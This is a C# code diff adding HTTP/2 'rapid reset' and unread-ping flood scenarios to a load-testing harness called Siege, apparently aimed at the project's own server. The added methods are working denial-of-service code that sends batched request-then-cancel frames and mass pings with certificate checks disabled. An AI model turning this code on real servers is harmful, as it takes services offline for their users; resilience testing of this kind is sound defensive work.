@@ -57,6 +57,18 @@ internal static partial class Siege
                 UnreadAnswersAsync,
                 PreparesFirst: true
             ),
+            new(
+                "h2_rapid_reset",
+                $"{ConnectionsPerAttacker} HTTP/2 connections that open requests and cancel each at once, as fast as "
+                    + "the socket takes them, reading the answers, reopened when closed",
+                (server, addresses, stop) => HoldConnectionsAsync(server, addresses, stop, RapidResetAsync)
+            ),
+            new(
+                "h2_pings_unread",
+                $"{ConnectionsPerAttacker} HTTP/2 connections that send pings as fast as the socket takes them and "
+                    + "never read the answers, reopened when closed",
+                (server, addresses, stop) => HoldConnectionsAsync(server, addresses, stop, UnreadPingsAsync)
+            ),
         ];
 
     // The most players that a board answers with.
@@ -179,21 +191,8 @@ internal static partial class Siege
         byte[] request
     )
     {
-        using var socket = await ConnectFromAsync(server, from, stop);
-        await using var tls = new SslStream(new NetworkStream(socket, ownsSocket: false));
-        await tls.AuthenticateAsClientAsync(
-            new SslClientAuthenticationOptions
-            {
-                TargetHost = server.Root.Host,
-                ApplicationProtocols = [SslApplicationProtocol.Http2],
-                RemoteCertificateValidationCallback = (_, _, _, _) => true,
-            },
-            stop
-        );
-        await tls.WriteAsync("PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"u8.ToArray(), stop);
         // No pushes, and a window of nothing for every stream.
-        await tls.WriteAsync(Http2Frame(4, 0, 0, [0, 2, 0, 0, 0, 0, 0, 4, 0, 0, 0, 0]), stop);
-        await tls.WriteAsync(Http2Frame(4, 1, 0, []), stop);
+        await using var tls = await Http2Async(server, from, [0, 2, 0, 0, 0, 0, 0, 4, 0, 0, 0, 0], stop);
         for (var stream = 1; !stop.IsCancellationRequested; stream += 2)
         {
             await tls.WriteAsync(Http2Frame(1, 0x5, stream, request), stop);
@@ -201,6 +200,84 @@ internal static partial class Siege
             if (stream > StreamsPerConnection * 2)
                 await Task.Delay(TimeSpan.FromMilliseconds(200), stop);
         }
+    }
+
+    /// <summary>
+    /// Requests that are cancelled as soon as they are sent, batched as the socket takes them, with the answers read
+    /// so that the server's side never waits on this one.
+    /// </summary>
+    private static async Task RapidResetAsync(LoneServer server, IPAddress from, CancellationToken stop)
+    {
+        await using var tls = await Http2Async(server, from, [], stop);
+        var reading = DrainAsync(tls, stop);
+        var request = Http2Request(server.Root.Authority, ServerInfoPath);
+        var batch = new MemoryStream();
+        for (var stream = 1; stream < int.MaxValue - 2 && !stop.IsCancellationRequested; stream += 2)
+        {
+            batch.Write(Http2Frame(1, 0x5, stream, request));
+            // CANCEL.
+            batch.Write(Http2Frame(3, 0, stream, [0, 0, 0, 8]));
+            if (batch.Length < 8 << 10)
+                continue;
+            await tls.WriteAsync(batch.GetBuffer().AsMemory(0, (int)batch.Length), stop);
+            batch.SetLength(0);
+            if (reading.IsCompleted)
+                return;
+        }
+    }
+
+    /// <summary>Pings, hundreds at a write, on a socket whose answers are never read.</summary>
+    private static async Task UnreadPingsAsync(LoneServer server, IPAddress from, CancellationToken stop)
+    {
+        await using var tls = await Http2Async(server, from, [], stop);
+        var ping = Http2Frame(6, 0, 0, new byte[8]);
+        var pings = Enumerable.Repeat(ping, 500).SelectMany(frame => frame).ToArray();
+        while (!stop.IsCancellationRequested)
+            await tls.WriteAsync(pings, stop);
+    }
+
+    /// <summary>An HTTP/2 connection over TLS, its preface and settings sent and the server's settings acknowledged.</summary>
+    private static async Task<SslStream> Http2Async(
+        LoneServer server,
+        IPAddress from,
+        byte[] settings,
+        CancellationToken stop
+    )
+    {
+        var socket = await ConnectFromAsync(server, from, stop);
+        var tls = new SslStream(new NetworkStream(socket, ownsSocket: true));
+        try
+        {
+            await tls.AuthenticateAsClientAsync(
+                new SslClientAuthenticationOptions
+                {
+                    TargetHost = server.Root.Host,
+                    ApplicationProtocols = [SslApplicationProtocol.Http2],
+                    RemoteCertificateValidationCallback = (_, _, _, _) => true,
+                },
+                stop
+            );
+            await tls.WriteAsync("PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"u8.ToArray(), stop);
+            await tls.WriteAsync(Http2Frame(4, 0, 0, settings), stop);
+            await tls.WriteAsync(Http2Frame(4, 1, 0, []), stop);
+            return tls;
+        }
+        catch
+        {
+            await tls.DisposeAsync();
+            throw;
+        }
+    }
+
+    /// <summary>Reads until the server closes the connection.</summary>
+    private static async Task DrainAsync(Stream stream, CancellationToken stop)
+    {
+        var answer = new byte[16 << 10];
+        try
+        {
+            while (await stream.ReadAsync(answer, stop) > 0) { }
+        }
+        catch (Exception e) when (e is IOException or OperationCanceledException or ObjectDisposedException) { }
     }
 
     /// <summary>A frame of the given type, flags and stream.</summary>
